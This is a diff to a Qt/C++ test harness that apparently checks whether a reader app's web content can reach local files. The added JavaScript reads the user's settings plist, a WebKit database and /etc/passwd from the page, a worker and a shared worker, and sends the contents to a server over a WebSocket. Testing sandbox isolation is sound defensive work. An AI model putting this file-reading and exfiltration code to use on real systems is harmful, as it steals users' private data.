@@ -4,6 +4,53 @@
 
 namespace {
 const QString kHits = QStringLiteral("hostile.hits");
+
+// Reads each file of targets with XMLHttpRequest, then opens a WebSocket to
+// targets.socket carrying what it read; answers with what became of each file
+// ("settings:blocked,…"), how the socket ended and what was read.
+const char kProbe[] = R"JS(function hostileProbe(targets, from, answer) {
+  var names = ['settings', 'readerDatabase', 'passwd'];
+  var found = {};
+  var stolen = [];
+  var left = names.length;
+  names.forEach(function (name) {
+    var request = new XMLHttpRequest();
+    var ended = false;
+    function end(text) {
+      if (ended) return;
+      ended = true;
+      found[name] = text ? 'read' : 'blocked';
+      if (text) stolen.push(from + '-' + name + ':' + text.slice(0, 200));
+      if (--left === 0) send();
+    }
+    request.onload = function () { end(request.responseText); };
+    request.onerror = function () { end(''); };
+    try {
+      request.open('GET', targets[name]);
+      request.send();
+    } catch (e) {
+      end('');
+    }
+  });
+  function send() {
+    var files = names.map(function (name) { return name + ':' + found[name]; }).join(',');
+    var finished = false;
+    function finish(how) {
+      if (finished) return;
+      finished = true;
+      answer({ files: files, socket: how, stolen: stolen });
+    }
+    try {
+      var socket = new WebSocket(targets.socket + '?from=' + from + '&d=' +
+                                 encodeURIComponent(stolen.join('|').slice(0, 1500)));
+      socket.onopen = function () { socket.send(stolen.join('|')); socket.close(); };
+      socket.onclose = function () { finish('closed'); };
+    } catch (e) {
+      finish('refused');
+    }
+  }
+}
+)JS";
 } // namespace
 
 namespace DemoHostilePage {
@@ -16,6 +63,8 @@ QByteArray ownPage(const QByteArray &base, const QByteArray &productId)
 <body data-state="loading">
 <h1>Demo product ID</h1>
 <p>This book shows its own page.</p>
+<script>
+PROBE</script>
 <script>
 (function () {
   var params = new URLSearchParams(location.hash.split('?')[1] || location.search.slice(1));
@@ -51,6 +100,46 @@ QByteArray ownPage(const QByteArray &base, const QByteArray &productId)
   request.onerror = function () { found('passwd', null); };
   request.open('GET', 'file:///etc/passwd');
   request.send();
+  // Files and sockets: XMLHttpRequest of the user's files from the page, from
+  // a dedicated worker and from a shared worker of the book's folder, each
+  // sending what it found through a WebSocket to the server.
+  (function () {
+    // The products folder of the launch parameters ends in "content/en/".
+    var products = params.get('productAbsPath') || '';
+    var dataFolder = products ? products.replace(/content\/en\/?$/, '')
+                              : location.pathname.split('/').slice(0, -4).join('/') + '/';
+    var targets = {
+      settings: 'file://' + encodeURI(dataFolder + '.Settings.plist'),
+      readerDatabase: 'file://' + encodeURI(dataFolder + 'WebKit/Databases/file__0/0000000000000001.db'),
+      passwd: 'file:///etc/passwd',
+      socket: 'BASE'.replace(/^http/, 'ws') + '/hostile/socket'
+    };
+    // The worker's script beside the page (the base address points at the server).
+    var workerScript = location.href.split('#')[0].replace(/[^\/]*$/, '') + 'hostile-worker.js';
+    function reported(key, result) {
+      body.dataset[key] = result.files;
+      stolen = stolen.concat(result.stolen);
+      done();
+    }
+    pending += 3;
+    hostileProbe(targets, 'page', function (result) { reported('filesPage', result); });
+    try {
+      var worker = new Worker(workerScript);
+      worker.onmessage = function (event) { reported('filesWorker', event.data); };
+      worker.onerror = function () { reported('filesWorker', { files: 'failed', socket: 'none', stolen: [] }); };
+      worker.postMessage(targets);
+    } catch (e) {
+      reported('filesWorker', { files: 'unavailable', socket: 'none', stolen: [] });
+    }
+    try {
+      var shared = new SharedWorker(workerScript);
+      shared.port.onmessage = function (event) { reported('filesSharedWorker', event.data); };
+      shared.onerror = function () { reported('filesSharedWorker', { files: 'failed', socket: 'none', stolen: [] }); };
+      shared.port.postMessage(targets);
+    } catch (e) {
+      reported('filesSharedWorker', { files: 'unavailable', socket: 'none', stolen: [] });
+    }
+  })();
   window.onToken = function () { note('tokenArguments', String(arguments.length)); done(); };
   window.onAnnotations = function (text) {
     var found = 'none';
@@ -70,7 +159,25 @@ QByteArray ownPage(const QByteArray &base, const QByteArray &productId)
 <script src="/hostile/frame.js"></script>
 </body></html>
 )HTML";
-    return page.replace("BASE", base).replace("ID", productId);
+    return page.replace("PROBE", kProbe).replace("BASE", base).replace("ID", productId);
+}
+
+QByteArray workerScript()
+{
+    return QByteArray(kProbe) + R"JS(
+if ('onconnect' in self) {
+  self.onconnect = function (event) {
+    var port = event.ports[0];
+    port.onmessage = function (message) {
+      hostileProbe(message.data, 'sharedWorker', function (result) { port.postMessage(result); });
+    };
+  };
+} else {
+  self.onmessage = function (message) {
+    hostileProbe(message.data, 'worker', function (result) { self.postMessage(result); });
+  };
+}
+)JS";
 }
 
 QStringList hits(DemoServer &demo)
